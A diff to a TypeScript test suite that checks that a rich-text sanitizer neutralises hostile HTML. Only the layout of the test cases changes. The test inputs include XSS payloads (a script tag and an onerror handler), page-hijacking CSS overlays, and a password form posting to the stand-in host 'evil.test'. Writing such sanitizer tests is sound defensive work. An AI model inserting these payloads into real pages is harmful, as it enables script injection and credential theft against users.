@@ -10,11 +10,27 @@ const render = (html: string) => {
 
 describe('rich text cannot take over the app', () => {
   it.each([
-    ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:9999;background:red">覆盖</div>', (b: HTMLElement) => b.querySelector('div')!.getAttribute('style')],
+    [
+      'a fixed overlay',
+      '<div style="position:fixed;inset:0;z-index:9999;background:red">覆盖</div>',
+      (b: HTMLElement) => b.querySelector('div')!.getAttribute('style'),
+    ],
     ['a style sheet that restyles the page', '<style>body{display:none}</style><p>文字</p>', (b: HTMLElement) => b.querySelector('style')],
-    ['a form that posts away', '<form action="http://evil.test"><input name="pw"><button>提交</button></form>', (b: HTMLElement) => b.querySelector('form,input,button')],
-    ['a transformed box', '<p style="color:red;transform:translateY(-500px);top:-10px">字</p>', (b: HTMLElement) => b.querySelector('p')!.getAttribute('style')],
-    ['a script and a handler', '<img src="a.png" onerror="window.hacked=1"><script>window.hacked=1</script>', (b: HTMLElement) => b.querySelector('script,[onerror]')],
+    [
+      'a form that posts away',
+      '<form action="http://evil.test"><input name="pw"><button>提交</button></form>',
+      (b: HTMLElement) => b.querySelector('form,input,button'),
+    ],
+    [
+      'a transformed box',
+      '<p style="color:red;transform:translateY(-500px);top:-10px">字</p>',
+      (b: HTMLElement) => b.querySelector('p')!.getAttribute('style'),
+    ],
+    [
+      'a script and a handler',
+      '<img src="a.png" onerror="window.hacked=1"><script>window.hacked=1</script>',
+      (b: HTMLElement) => b.querySelector('script,[onerror]'),
+    ],
   ])('%s is defused', (_, html, probe) => {
     const got = probe(render(html))
     if (typeof got === 'string' || got === null) expect(got ?? '').not.toMatch(/position|z-index|transform|top|inset/)
